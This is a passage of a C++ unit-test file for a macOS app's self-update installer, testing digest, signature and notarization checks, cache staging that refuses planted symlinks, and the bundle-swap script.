#include "NorvoCore/Updates/SelfUpdateInstall.hpp"

#include "NorvoCore/Foundation/Files.hpp"
#include "NorvoCore/Foundation/PropertyList.hpp"
#include "NorvoCore/Foundation/Text.hpp"
#include "NorvoCore/Foundation/SHA256.hpp"
#include "NorvoCore/Platform/Bounded.hpp"
#include "NorvoCore/Workload/RemoteRun.hpp"

#include "tests/support/OutsideFolder.hpp"
#include "tests/support/UnprivilegedChild.hpp"
#include "tests/support/DetachedScript.hpp"
#include "tests/support/LoopbackServer.hpp"
#include "tests/support/SleepingChild.hpp"
#include "tests/support/TempFolder.hpp"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <cstring>
#include <fcntl.h>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <sys/stat.h>
#include <thread>
#include <unistd.h>

namespace norvo {
namespace {

namespace fs = std::filesystem;
using testing::TempFolder;

// The full text the signing object must be asked with. Only the identifier inside depends on the
// product, as the test with a second product shows.
const std::string requirementText =
    "identifier \"com.plend.KestuNorvo\" and anchor apple generic and certificate leaf[subject.OU] = \"Z4K8WQ0TNB\"";

// Holds just the two keys the tests vary: the preparation compares both with what it expects, and
// Swap::version reads the second one back from the installed bundle.
std::string plist(const std::string& identifier, const std::string& version) {
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>"
           "<key>CFBundleIdentifier</key><string>" + identifier + "</string>"
           "<key>CFBundleShortVersionString</key><string>" + version + "</string></dict></plist>\n";
}

// hexDigest gives the digest in parts; joined they form the single string that a Release carries
// as its sha256.
std::string hex(const SHA256::Digest& digest) {
    std::string text;
    for (const auto& byte : RemoteRun::hexDigest(digest)) text += byte;
    return text;
}

class RecordingSigning final : public CodeSigning {
public:
    bool answer = true;
    // Bundle path and requirement of each call in order, so a test can tell both that the
    // signature was asked for and which copy was looked at. Assigning a fresh object clears this
    // list and sets the answer back to true.
    std::vector<std::pair<std::string, std::string>> asked;

    bool satisfies(const std::string& bundlePath, const std::string& requirement) override {
        asked.emplace_back(bundlePath, requirement);
        return answer;
    }
};

// A home folder, a tool root with a fake "hdiutil" that unpacks the downloaded image (a tar
// archive) into the mount folder on attach and empties it on detach, and a fake "spctl";
// both log their arguments. A loopback server serves the image.
class Install : public ::testing::Test {
public:
    TempFolder folder;
    std::string home = (folder / "home").string();
    // Must stay declared before toolRoot, whose initializer reads this string; members are
    // initialized in the order of their declaration.
    std::string tools = (folder / "tools").string();
    testing::ScopedEnv toolRoot{"KSTNORVO_TOOL_ROOT", tools.c_str()};
    testing::LoopbackServer server;
    std::string image;
    // Atomic because the server's handlers count while the test's own thread reads.
    std::atomic<int> requests{0};
    RecordingSigning signing;
    // Guards the recording of steps in the progress callback. The tests read steps without it, but
    // only after prepare has returned.
    std::mutex stepsLock;
    std::vector<SelfUpdate::Step> steps;
    const SelfUpdate::Product& norvo = SelfUpdate::Product::norvo();

    void SetUp() override {
        // The positions follow the exact calls: in "attach -nobrowse -readonly -noautoopen
        // -mountpoint MOUNT IMAGE" the mount folder is $6 and the image $7, in "detach -quiet
        // -force MOUNT" the folder is $4. The call is logged before attach can fail, so a failed
        // attach still counts as one. -mindepth 1 empties the mount folder but keeps the folder
        // itself.
        writeTool("usr/bin/hdiutil",
                  "echo \"$*\" >> '" + tools + "/hdiutil.log'\n"
                  "case \"$1\" in\n"
                  "  attach) [ -e '" + tools + "/attach-fails' ] && exit 1; tar -xf \"$7\" -C \"$6\" ;;\n"
                  "  detach) find \"$4\" -mindepth 1 -delete ;;\n"
                  "esac\n");
        // Assessment succeeds unless a test writes this tool again with another status.
        spctl(0);
        server.routes().Get("/v2.dmg", [this](const httplib::Request&, httplib::Response& response) {
            ++requests;
            response.set_content(image, "application/octet-stream");
        });
        server.routes().Get("/moved", [this](const httplib::Request&, httplib::Response& response) {
            ++requests;
            response.set_redirect("/v2.dmg");
        });
        server.routes().Get("/gone", [this](const httplib::Request&, httplib::Response& response) {
            ++requests;
            // The body is the right image with the right digest, so the status alone can make the
            // preparation refuse it.
            response.status = 404;
            response.set_content(image, "application/octet-stream");
        });
        server.start();
        // Gives the default update: the current bundle name, the expected identifier and version
        // 2.0.0.
        makeImage({{"Kestu Velsar.app", {"com.plend.KestuNorvo", "2.0.0"}}});
    }

    void writeTool(const std::string& path, const std::string& body) {
        const auto file = folder.write("tools/" + path, "#!/bin/sh\n" + body);
        // The owner needs the execute bit, since these files are started as programs.
        fs::permissions(file, fs::perms::owner_all);
    }

    void spctl(int status) {
        writeTool("usr/sbin/spctl",
                  "echo \"$*\" >> '" + tools + "/spctl.log'\nexit " + std::to_string(status) + "\n");
    }

    // The image's bundles by file name, with identifier and version.
    void makeImage(const std::map<std::string, std::pair<std::string, std::string>>& bundles) {
        const std::string root = (folder / "image").string();
        // Starts from an empty folder, so bundles of an earlier image don't get into the new one.
        fs::remove_all(root);
        fs::create_directories(root);
        for (const auto& [file, info] : bundles) {
            folder.write("image/" + file + "/Contents/Info.plist", plist(info.first, info.second));
            const auto tool = folder.write("image/" + file + "/Contents/MacOS/kstnorvo", "#!/bin/sh\n");
            // The mode and the relative link below are there to be compared after staging: a copy
            // that dropped modes or followed links would show.
            fs::permissions(tool, fs::perms(0755));
            fs::create_symlink("MacOS/kstnorvo", root + "/" + file + "/Contents/tool");
        }
        const std::string archive = (folder / "image.tar").string();
        // Archiving "." from inside the root puts the bundles at the top of the mount folder when
        // the fake attach unpacks them. A failure returns here, before the archive is read and
        // dereferenced.
        ASSERT_EQ(Bounded::run("/usr/bin/tar", {"-cf", archive, "-C", root, "."}, 60).status, 0);
        image = *readFile(archive);
    }

    // Takes the digest of the image as it is now, so it has to be called after makeImage; a
    // release made earlier would fail the digest check. The address needs the started server.
    SelfUpdate::Release release(const std::string& path = "/v2.dmg") {
        return SelfUpdate::Release{"2.0.0", "200", server.url(path), hex(SHA256::hash(image))};
    }

    std::expected<std::string, SelfUpdate::Failure> prepare(const SelfUpdate::Release& release,
                                                            const SelfUpdate::Product& product) {
        // Leaves only the steps of this call, so a test may prepare several times and compare the
        // last run alone.
        steps.clear();
        return SelfUpdate::prepare(
            release, product,
            [this](SelfUpdate::Step step) {
                const std::lock_guard hold(stepsLock);
                steps.push_back(step);
            },
            Fetcher::shared(), signing, home);
    }

    std::string log(const std::string& name) { return readFile(tools + "/" + name).value_or(""); }

    // How many logged calls start with `word`.
    int count(const std::string& name, const std::string& word) {
        // The added line break lets the first line match like the others. For a log of "attach a"
        // and "detach b" the text has one break followed by "attach ", which gives 1; a log that
        // doesn't exist reads as empty and gives 0.
        const std::string text = "\n" + log(name);
        int calls = 0;
        for (std::size_t at = text.find("\n" + word); at != std::string::npos; at = text.find("\n" + word, at + 1))
            ++calls;
        return calls;
    }
};

// The rows follow the order of the checks, and steps and counts show how far each run got. A wrong
// digest ends it with 0 attaches, so an image that doesn't match is never opened. A failed attach
// gives 1 attach and 0 detaches, and each failure after a successful attach gives 1 and 1, so the
// image is released on those paths too.
TEST_F(Install, EveryFailureOfThePreparationInOrder) {
    using enum SelfUpdate::Step;
    struct Case {
        std::string name;
        // Runs last before the preparation and may change the fixture, the release or both. A row
        // that builds another image takes a new release as well; otherwise the run would end at
        // the digest and not at the check the row is about.
        std::function<void(Install&, SelfUpdate::Release&)> arrange;
        std::string message;
        std::vector<SelfUpdate::Step> steps;
        int attaches;
        int detaches;
        // Set from the refused signature onwards: the earlier rows must end without a question to
        // the signing object.
        bool signatureAsked = false;
        // Set where spctl really ran. With the tool removed the message is the same, but there is
        // no call in the log to compare.
        bool assessed = false;
    };
    const Case cases[] = {
        {"no url", [](Install&, SelfUpdate::Release& r) { r.url = ""; }, "bad url", {downloading}, 0, 0},
        {"not a url", [](Install&, SelfUpdate::Release& r) { r.url = "not a url"; }, "bad url", {downloading}, 0, 0},
        {"404", [](Install& t, SelfUpdate::Release& r) { r = t.release("/gone"); }, "download: HTTP error",
         {downloading}, 0, 0},
        {"digest differs", [](Install&, SelfUpdate::Release& r) { r.sha256 = std::string(64, '0'); },
         "SHA-256 does not match version.json", {downloading, verifying}, 0, 0},
        {"attach fails", [](Install& t, SelfUpdate::Release&) { t.folder.write("tools/attach-fails", ""); },
         "the DMG did not open", {downloading, verifying}, 1, 0},
        {"no bundle in the image",
         [](Install& t, SelfUpdate::Release& r) {
             t.makeImage({{"Other.app", {"com.plend.KestuNorvo", "2.0.0"}}});
             r = t.release();
         },
         "no Kestu Velsar.app in the DMG", {downloading, verifying}, 1, 1},
        {"another bundle id",
         [](Install& t, SelfUpdate::Release& r) {
             t.makeImage({{"Kestu Velsar.app", {"com.plend.Other", "2.0.0"}}});
             r = t.release();
         },
         "not Kestu Velsar", {downloading, verifying}, 1, 1},
        {"version 2.0 for 2.0.0",
         [](Install& t, SelfUpdate::Release& r) {
             t.makeImage({{"Kestu Velsar.app", {"com.plend.KestuNorvo", "2.0"}}});
             r = t.release();
         },
         "version is not 2.0.0", {downloading, verifying}, 1, 1},
        {"signature refused", [](Install& t, SelfUpdate::Release&) { t.signing.answer = false; },
         "the signature is not Kestu Velsar's", {downloading, verifying}, 1, 1, true},
        {"assessment fails", [](Install& t, SelfUpdate::Release&) { t.spctl(3); }, "not notarized by Apple",
         {downloading, verifying}, 1, 1, true, true},
        {"no spctl", [](Install& t, SelfUpdate::Release&) { fs::remove(t.tools + "/usr/sbin/spctl"); },
         "not notarized by Apple", {downloading, verifying}, 1, 1, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // The fixture is shared by all rows, so flags, logs, tools and answers left by the row
        // before are put back first. The release comes after the image because it carries the
        // image's digest.
        fs::remove(tools + "/attach-fails");
        fs::remove(tools + "/hdiutil.log");
        fs::remove(tools + "/spctl.log");
        spctl(0);
        signing = RecordingSigning{};
        makeImage({{"Kestu Velsar.app", {"com.plend.KestuNorvo", "2.0.0"}}});
        requests = 0;
        SelfUpdate::Release r = release();
        c.arrange(*this, r);

        const auto staged = prepare(r, norvo);
        ASSERT_FALSE(staged);
        EXPECT_EQ(staged.error().message, c.message);
        EXPECT_EQ(steps, c.steps);
        EXPECT_EQ(count("hdiutil.log", "detach "), c.detaches);
        if (c.message == "bad url") {
            // A bad address is reported after the downloading step has begun, yet nothing may
            // reach the server.
            EXPECT_EQ(requests, 0);
        }
        ASSERT_EQ(signing.asked.size(), c.signatureAsked ? 1u : 0u);
        if (c.signatureAsked) {
            EXPECT_EQ(signing.asked[0].second, requirementText);
        }
        if (c.assessed) {
            // The assessed path is the copy in the cache folder, not the one in the mounted image,
            // so the verdict is about the files that would be installed.
            EXPECT_EQ(log("spctl.log"), "--assess --type execute " + home +
                                            "/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app\n");
        }
        EXPECT_EQ(count("hdiutil.log", "attach "), c.attaches);
    }
}

TEST_F(Install, ATransportFailureIsTheClientsOwnText) {
    SelfUpdate::Release unreachable = release();
    // Port 1 on the local machine is expected to have no listener, so the connection itself fails
    // and no HTTP status exists to report.
    unreachable.url = "http://127.0.0.1:1/v2.dmg";
    const auto staged = prepare(unreachable, norvo);
    ASSERT_FALSE(staged);
    EXPECT_NE(staged.error().message.find("127.0.0.1"), std::string::npos) << staged.error().message;
    EXPECT_EQ(steps, std::vector{SelfUpdate::Step::downloading});
    // is_empty throws for a missing path, so this also needs the cache folder to have been created
    // before the download failed.
    EXPECT_TRUE(fs::is_empty(SelfUpdate::cacheFolder(norvo, home)));  // no partial download left
}

TEST_F(Install, StagesTheVerifiedBundleAndDetachesOnce) {
    const std::string cache = home + "/Library/Caches/KestuNorvo/update";
    // An address on another host and over http is downloaded all the same; the redirect ends in 200.
    const auto staged = prepare(release("/moved"), norvo);
    ASSERT_TRUE(staged) << staged.error().message;
    EXPECT_EQ(*staged, cache + "/new/Kestu Velsar.app");
    EXPECT_EQ(steps, (std::vector{SelfUpdate::Step::downloading, SelfUpdate::Step::verifying, SelfUpdate::Step::ready}));
    EXPECT_FALSE(fs::exists(cache + "/update.dmg"));
    // The whole log is compared, so there is exactly one attach and one detach, and the detach
    // comes last. The flags also fix the argument positions that the fake tool relies on.
    EXPECT_EQ(log("hdiutil.log"), "attach -nobrowse -readonly -noautoopen -mountpoint " + cache + "/mount " + cache +
                                      "/update.dmg\ndetach -quiet -force " + cache + "/mount\n");
    EXPECT_TRUE(fs::is_empty(cache + "/mount"));
    EXPECT_EQ(fs::directory_iterator(cache + "/new")->path().filename(), "Kestu Velsar.app");
    ASSERT_EQ(signing.asked.size(), 1u);
    // The signature is asked for at the path that is returned, after the copy was made.
    EXPECT_EQ(signing.asked[0], std::pair(*staged, requirementText));
    // Copied like ditto: modes kept, links kept as links.
    EXPECT_EQ(fs::status(*staged + "/Contents/MacOS/kstnorvo").permissions(), fs::perms(0755));
    EXPECT_EQ(fs::read_symlink(*staged + "/Contents/tool"), "MacOS/kstnorvo");

    // The next prepare starts from an empty cache folder.
    EXPECT_FALSE(prepare(release("/gone"), norvo));
    // The 404 ends this second run before anything is staged, so the earlier bundle can only have
    // been removed at its start. An address returned by one preparation is therefore good only
    // until the next begins.
    EXPECT_FALSE(fs::exists(cache + "/new"));
}

TEST_F(Install, StagesABundleOfTheFormerNameUnderTheCurrentOne) {
    makeImage({{"Kestu Norvo.app", {"com.plend.KestuNorvo", "2.0.0"}}});
    const auto staged = prepare(release(), norvo);
    ASSERT_TRUE(staged) << staged.error().message;
    // The path comes out under the current name whichever of the two names the image used, so the
    // swap doesn't need to know which it was.
    EXPECT_EQ(lastComponent(*staged), "Kestu Velsar.app");
    EXPECT_TRUE(fs::exists(*staged + "/Contents/Info.plist"));
}

TEST_F(Install, ADigestGivenInCapitalsMatches) {
    std::string upper = hex(SHA256::hash(image));
    // toupper takes an int that must be in the range of unsigned char, hence the inner cast.
    for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    UpdateSettings settings = UpdateSettings::build();
    // The address in the parsed text is on this host. It is replaced by the loopback one
    // afterwards, because only there is the image served.
    settings.makerHost = "dl.maker.example";
    auto parsed = SelfUpdate::parse(
        R"({"version":"2.0.0","build":"200","url":"https://dl.maker.example/v2.dmg","sha256":")" + upper + "\"}",
        settings);
    ASSERT_TRUE(parsed);
    parsed->url = server.url("/v2.dmg");
    // Goes through both parse and prepare, so it fixes that capitals are accepted but not which of
    // the two evens out the case.
    EXPECT_TRUE(prepare(*parsed, norvo));
}

TEST_F(Install, AnotherProductWorksInItsOwnCacheFolder) {
    const SelfUpdate::Product orbit{"Kestu Orbit", "com.plend.Orbit", "https://dl.maker.example/orbit.json", {}};
    // The identifier becomes part of the folder name, while the main product keeps the plain
    // "update".
    EXPECT_EQ(SelfUpdate::cacheFolder(orbit, home), home + "/Library/Caches/KestuNorvo/update-com.plend.Orbit");
    EXPECT_EQ(SelfUpdate::cacheFolder(norvo, home), home + "/Library/Caches/KestuNorvo/update");

    ASSERT_TRUE(prepare(release(), norvo));
    makeImage({{"Kestu Orbit.app", {"com.plend.Orbit", "2.0.0"}}});
    const auto staged = prepare(release(), orbit);
    ASSERT_TRUE(staged) << staged.error().message;
    EXPECT_EQ(*staged, home + "/Library/Caches/KestuNorvo/update-com.plend.Orbit/new/Kestu Orbit.app");
    // Two preparations have run without a reset of the signing object, so the last entry is the
    // one for this product.
    EXPECT_EQ(signing.asked.back().second,
              "identifier \"com.plend.Orbit\" and anchor apple generic and certificate leaf[subject.OU] = \"Z4K8WQ0TNB\"");
    // The second preparation emptied its own folder only; with a shared one the first staged
    // bundle would be gone.
    EXPECT_TRUE(fs::exists(home + "/Library/Caches/KestuNorvo/update/new/Kestu Velsar.app"));
}

TEST_F(Install, WithoutDiskImageToolsThePreparationEndsAtOpening) {
    fs::remove(tools + "/usr/bin/hdiutil");
    const auto staged = prepare(release(), norvo);
    ASSERT_FALSE(staged);
    // A tool that can't be started gives the same answer as one that fails to attach.
    EXPECT_EQ(staged.error().message, "the DMG did not open");
}

TEST(SelfUpdateInstall, AFetcherWithoutStreamingDownloadsWhole) {
    struct Whole final : Fetcher {
        // Only get is provided, so download has to fall back on it: it fetches the whole body and
        // writes it to the descriptor.
        std::expected<FetchResponse, FetchFailure> get(const FetchRequest&) override {
            return FetchResponse{200, {'d', 'm', 'g'}};
        }
    } whole;
    TempFolder folder;
    const std::string file = (folder / "body").string();
    const int descriptor = ::open(file.c_str(), O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(descriptor, 0);
    // The descriptor stays the caller's to close. The bytes go there alone, which is why the
    // returned response has an empty body.
    const auto response = whole.download(FetchRequest{"http://127.0.0.1/", {}}, descriptor);
    ::close(descriptor);
    ASSERT_TRUE(response);
    EXPECT_EQ(response->status, 200);
    EXPECT_TRUE(response->body.empty());
    EXPECT_EQ(readFile(file), "dmg");
}

// A download may take longer in all than its time-out, as long as bytes keep moving.
TEST(SelfUpdateInstall, ADownloadIsBoundedByStallsNotByItsLength) {
    using namespace std::chrono_literals;
    testing::LoopbackServer server;
    // Pieces of two bytes with a pause before each (the client's speed is an average over
    // the last seconds, so a stall shows soonest before the first byte). The client works out
    // its speed once a second: a limit of one second could end a transfer whose first piece
    // is still on its way, so the limit here is two.
    const auto trickle = [](std::chrono::milliseconds gap, std::size_t pieces) {
        // Captures by value, because the handler runs long after this call has returned.
        return [gap, pieces](const httplib::Request&, httplib::Response& response) {
            response.set_chunked_content_provider("application/octet-stream",
                                                  [gap, pieces](std::size_t offset, httplib::DataSink& sink) {
                                                      // offset is the number of bytes sent so far. With 10
                                                      // pieces the content ends once it reaches 20; until
                                                      // then each call waits, sends two bytes and asks to
                                                      // be called again.
                                                      if (offset >= 2 * pieces) {
                                                          sink.done();
                                                          return true;
                                                      }
                                                      std::this_thread::sleep_for(gap);
                                                      sink.write("ab", 2);
                                                      return true;
                                                  });
        };
    };
    // Ten gaps of 300 ms make about 3 seconds in all, past the limit of 2, but no single gap comes
    // near it. The other route stays silent for 4.5 seconds before its only piece, which is longer
    // than the limit.
    server.routes().Get("/trickle", trickle(300ms, 10));
    server.routes().Get("/stall", trickle(4500ms, 1));
    server.start();
    TempFolder folder;
    const auto fetch = [&](const std::string& path) {
        const std::string file = (folder / "body").string();
        // O_TRUNC matters because both fetches write to the same file: without it a shorter second
        // body would leave the end of the first.
        const int descriptor = ::open(file.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
        auto response = Fetcher::shared().download(FetchRequest{server.url(path), {}, 2}, descriptor);
        ::close(descriptor);
        return std::pair{std::move(response), readFile(file).value_or("")};
    };
    const auto [slow, body] = fetch("/trickle");
    ASSERT_TRUE(slow) << slow.error().text;
    EXPECT_EQ(slow->status, 200);
    EXPECT_EQ(body, "abababababababababab");
    // The same route and the same limit of 2 fail with get, which counts the 3 seconds of the
    // whole exchange. A large image therefore has to go through download.
    EXPECT_FALSE(Fetcher::shared().get(FetchRequest{server.url("/trickle"), {}, 2}));  // the whole exchange bounded
    EXPECT_FALSE(fetch("/stall").first);
}

TEST(SelfUpdateInstall, OnLinuxNoSignatureIsEverTakenAsValid) {
    TempFolder folder;
    // Identifier and version are the expected ones, so verify gets past those checks and the
    // signature is what refuses the bundle.
    folder.write("Kestu Velsar.app/Contents/Info.plist", plist("com.plend.KestuNorvo", "2.0.0"));
    const std::string bundle = (folder / "Kestu Velsar.app").string();
    EXPECT_FALSE(CodeSigning::shared().satisfies(bundle, requirementText));
    const auto verified =
        SelfUpdate::verify(bundle, SelfUpdate::Release{"2.0.0", "1", "", ""}, SelfUpdate::Product::norvo());
    ASSERT_FALSE(verified);
    EXPECT_EQ(verified.error().message, "the signature is not Kestu Velsar's");
}

TEST(SelfUpdateInstall, DigestsAFileInPieces) {
    TempFolder folder;
    // Three full pieces and a rest of 5 bytes, so both the repeated reads and the short last one
    // are covered.
    std::string content(3 * SHA256::fileChunk + 5, '\0');
    // Gives 0, 7, 14 and so on, with 252 wrapping to 1 at index 36. The pattern repeats every 251
    // bytes, so pieces read twice or in the wrong order would normally change the digest.
    for (std::size_t i = 0; i < content.size(); ++i) content[i] = static_cast<char>(i * 7 % 251);
    const auto big = folder.write("big", content);
    EXPECT_EQ(SelfUpdate::sha256OfFile(big.string()), hex(SHA256::hash(content)));
    // A fixed value for the three bytes "abc"; the check above compares with SHA256::hash, so a
    // mistake common to both would pass there.
    EXPECT_EQ(SelfUpdate::sha256OfFile(folder.write("abc", "abc").string()),
              "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad");
    const auto missing = SelfUpdate::sha256OfFile((folder / "missing").string());
    ASSERT_FALSE(missing);
    // The message has to name the path, since the failure is otherwise hard to place.
    EXPECT_NE(missing.error().message.find((folder / "missing").string()), std::string::npos);
}

TEST(SelfUpdateInstall, RunsToolsForTheirStatus) {
    TempFolder folder;
    // Writes to both outputs as well, which must not affect the status that is returned.
    const auto tool = folder.write("tool", "#!/bin/sh\necho out; echo err >&2; exit \"$1\"\n");
    fs::permissions(tool, fs::perms::owner_all);
    EXPECT_EQ(SelfUpdate::runTool(tool.string(), {"0"}), 0);
    EXPECT_EQ(SelfUpdate::runTool(tool.string(), {"7"}), 7);
    // -1 marks a tool that could not be started. It can't be confused with an exit status, which
    // runs from 0 to 255.
    EXPECT_EQ(SelfUpdate::runTool((folder / "missing").string(), {}), -1);
}

// The swap script as it must stand, relaunching and not.
const std::string swapText =
    "i=0; while kill -0 \"$3\" 2>/dev/null && [ $i -lt 300 ]; do sleep 0.1; i=$((i+1)); done\n"
    "rm -rf \"$4\"\n"
    "if [ \"$(stat -c %d:%i -- \"$2\" 2>/dev/null)\" = \"$5\" ] && mv \"$1\" \"$4\"; then\n"
    "  if mv \"$2\" \"$1\"; then rm -rf \"$4\"; else mv \"$4\" \"$1\"; fi\n"
    "fi\n"
    "open \"$1\"";

TEST(SelfUpdateSwap, ScriptTexts) {
    EXPECT_EQ(SelfUpdate::swapScript(true), swapText);
    // Cuts the 9 characters of the closing open command and puts true in its place.
    EXPECT_EQ(SelfUpdate::swapScript(false), swapText.substr(0, swapText.size() - 9) + "true");
}

// Whatever takes the staging folder's place while the image downloads is refused, never
// written through: nothing of the bundle lands outside the cache.
TEST_F(Install, NothingInTheStagingFoldersPlaceIsUsed) {
    const std::string cache = SelfUpdate::cacheFolder(norvo, home);
    const fs::path outside = folder / "outside";
    struct Case {
        std::string name;
        // Called from the request handler, when prepare has already emptied the cache folder.
        // Anything put there before the call would have been cleared away and would test nothing.
        std::function<void()> plant;
    };
    const Case cases[] = {
        {"a link to a folder outside", [&] { fs::create_symlink(outside, cache + "/new"); }},
        {"a dangling link", [&] { fs::create_symlink(outside / "missing", cache + "/new"); }},
        {"a folder", [&] { fs::create_directories(cache + "/new/Kestu Velsar.app"); }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        fs::remove_all(outside);
        fs::create_directories(outside);
        server.routes().Get("/planted", [this, &c](const httplib::Request&, httplib::Response& response) {
            c.plant();
            response.set_content(image, "application/octet-stream");
        });
        signing = RecordingSigning{};
        const auto staged = prepare(release("/planted"), norvo);
        ASSERT_FALSE(staged);
        // Creating the folder has to fail when the name exists in any form. mkdir reports EEXIST
        // for a link too, even a dangling one, without following it.
        EXPECT_EQ(staged.error().message, cache + "/new: " + std::strerror(EEXIST));
        EXPECT_TRUE(fs::is_empty(outside));
        EXPECT_TRUE(signing.asked.empty());
    }
    // The refusal comes after the image was opened, so each of the three runs still has to detach
    // it.
    EXPECT_EQ(count("hdiutil.log", "detach "), 3);
}

// A folder of the cache swapped for a link to a folder outside, by another process of the
// user, leads nowhere: the fresh start empties nothing there and makes nothing there, as root and
// as a user. A link inside the cache folder goes itself, never what it points to.
TEST_F(Install, ACacheFolderSwappedForALinkLeadsNowhere) {
    const struct Case {
        const char* name;
        const char* link;      // below the home's Library/Caches
        const char* outside;   // what the outside folder holds, as the link's target sees it
        bool refused;          // the preparation stops before anything is downloaded
    } cases[] = {
        {"KestuNorvo", "KestuNorvo", "update/notes.txt", true},
        {"the update folder", "KestuNorvo/update", "notes.txt", true},
        {"an entry of the update folder", "KestuNorvo/update/new", "notes.txt", false},
    };
    for (const bool unprivileged : testing::asUsers) {
        for (const Case& c : cases) {
            SCOPED_TRACE(std::string(c.name) + (unprivileged ? " as a user" : " as root"));
            const uid_t owner = unprivileged ? testing::unprivilegedID : ::geteuid();
            // The index in the array keeps the folders of the cases apart, and the prefix keeps
            // the two users apart.
            const fs::path base = folder / (std::string("linked-") + (unprivileged ? "user" : "root") + "-" +
                                            std::to_string(&c - cases));
            // write takes a path relative to the temporary folder, hence the conversion.
            folder.write(fs::relative(base / "outside" / c.outside, folder.path()).string(), "the owner's notes");
            const testing::OutsideFolder outside(base / "outside", owner);
            const fs::path userHome = base / "home";
            const fs::path caches = userHome / "Library/Caches";
            // Creates everything above the link but not the link's own place: Library/Caches for
            // the first case, the update folder for the last.
            fs::create_directories((caches / c.link).parent_path());
            fs::create_symlink(outside.path(), caches / c.link);
            if (unprivileged) {
                // The other user has to pass through both folders to reach the home. Without these
                // rights the preparation would fail for a reason that has nothing to do with the
                // link.
                fs::permissions(folder.path(), fs::perms(0755));
                fs::permissions(base, fs::perms(0755));
                testing::giveTo(userHome, owner, true);
            }
            const std::string cache = SelfUpdate::cacheFolder(norvo, userHome.string());

            EXPECT_TRUE(testing::runAs(unprivileged, [&] {
                const auto staged = SelfUpdate::prepare(release(), norvo, {}, Fetcher::shared(), signing,
                                                        userHome.string());
                // A refusal counts only if its message starts with the cache folder's path. For
                // the last case any other outcome will do, since the test is about the fresh start
                // and not about how the later steps end.
                const bool stoppedAtTheCache = !staged && staged.error().message.starts_with(cache + ": ");
                return stoppedAtTheCache == c.refused;
            }));
            EXPECT_TRUE(outside.unchanged());
            if (c.refused) {
                // A refused link is left as it was. In the last case the link is an entry to be
                // cleared, so it has to be gone.
                EXPECT_TRUE(fs::is_symlink(caches / c.link));
            } else {
                EXPECT_FALSE(fs::is_symlink(caches / c.link));
            }
        }
    }
}

// A prepared update of the installed 1.0.0 to 2.0.0, and a leftover "old.app" that the
// script removes first.
class Swap : public Install {
public:
    std::string installed = (folder / "Applications/Kestu Velsar.app").string();
    std::string old = home + "/Library/Caches/KestuNorvo/update/old.app";
    std::string staged;

    void SetUp() override {
        // Comes first: staging needs the tools, the running server and the image that the base
        // class sets up.
        Install::SetUp();
        folder.write("Applications/Kestu Velsar.app/Contents/Info.plist", plist("com.plend.KestuNorvo", "1.0.0"));
        stage();
    }

    void stage() {
        const auto prepared = prepare(release(), norvo);
        ASSERT_TRUE(prepared) << prepared.error().message;
        staged = *prepared;
        // Written after the preparation, which empties the cache folder and would remove it.
        folder.write("home/Library/Caches/KestuNorvo/update/old.app/leftover", "");
    }

    // The installed bundle's version, "missing" without one.
    std::string version() {
        const auto info = PropertyList::dictionary(installed + "/Contents/Info.plist");
        if (!info) return "missing";
        const auto found = info->find("CFBundleShortVersionString");
        return found != info->end() && found->is_string() ? found->get<std::string>() : "missing";
    }

    std::expected<void, SelfUpdate::Failure> swap(pid_t pid) {
        // Doesn't relaunch and reports the folder as writable, so the outcome depends on the
        // staged bundle alone. The home must be the one used for preparing, as the cache folder is
        // derived from it.
        return SelfUpdate::swap(installed, staged, pid, false, norvo, [](const std::string&) { return true; }, home);
    }

    // Starts the swap while a child of ours runs, checks that the script waits for it, does
    // `meanwhile`, ends the child and waits for the script.
    void swapAfterChild(const std::function<void()>& meanwhile = {}) {
        auto child = std::make_unique<testing::SleepingChild>();
        ASSERT_GT(child->pid(), 0);
        const auto started = swap(child->pid());
        ASSERT_TRUE(started) << started.error().message;
        const auto script = testing::findScript(folder.path().string());
        ASSERT_TRUE(script);
        EXPECT_EQ(version(), "1.0.0");  // still waiting
        // Runs in the gap between the check made by swap and the script's own check, so changes
        // made here can be noticed by the script only.
        if (meanwhile) meanwhile();
        child.reset();
        ASSERT_TRUE(testing::waitEnded(*script));
    }
};

TEST_F(Swap, ReplacesTheBundleOnceTheAppHasQuit) {
    swapAfterChild();
    EXPECT_EQ(version(), "2.0.0");
    // The old bundle was moved here during the exchange, so its absence shows the removal after
    // the second mv, not just that of the leftover.
    EXPECT_FALSE(fs::exists(old));
    EXPECT_FALSE(fs::exists(staged));
}

TEST_F(Swap, KeepsTheOldBundleWhenTheStagedOneIsGoneMeanwhile) {
    swapAfterChild([&] { fs::remove_all(staged); });
    EXPECT_EQ(version(), "1.0.0");
    // The leftover goes before the script looks at the staged folder. The missing folder then
    // gives an empty text instead of device and inode, and the installed bundle is never moved.
    EXPECT_FALSE(fs::exists(old));
}

// The script moves only the folder it was handed: another one put at the staged path while it
// waits, even an exact copy, stays where it is.
TEST_F(Swap, MovesOnlyTheFolderItWasHanded) {
    swapAfterChild([&] {
        // A rename keeps the inode and the copy gets a new one, so the path now leads to a folder
        // whose number differs from the one handed over.
        fs::rename(staged, staged + ".away");
        fs::copy(staged + ".away", staged, fs::copy_options::recursive | fs::copy_options::copy_symlinks);
    });
    EXPECT_EQ(version(), "1.0.0");
    EXPECT_TRUE(fs::exists(staged + "/Contents/Info.plist"));
    EXPECT_TRUE(fs::exists(staged + ".away/Contents/Info.plist"));
}

// The staged bundle is checked again right before the script starts: a change since it was
// verified puts nothing in place, and the answer says why.
TEST_F(Swap, RefusesABundleChangedAfterItWasVerified) {
    const std::string changed = "the staged bundle changed after it was verified";
    struct Case {
        std::string name;
        std::function<void(Swap&)> change;
        // STAGED stands for the staged path as it is after the change, filled in when the messages
        // are compared.
        std::string message;
    };
    // The first row keeps the length of 10 bytes and the mode 0755, so size and mode can't give
    // the change away. Others alter one thing each, or leave the content alone and replace the
    // folder itself.
    const Case cases[] = {
        {"a tool rewritten, same size",
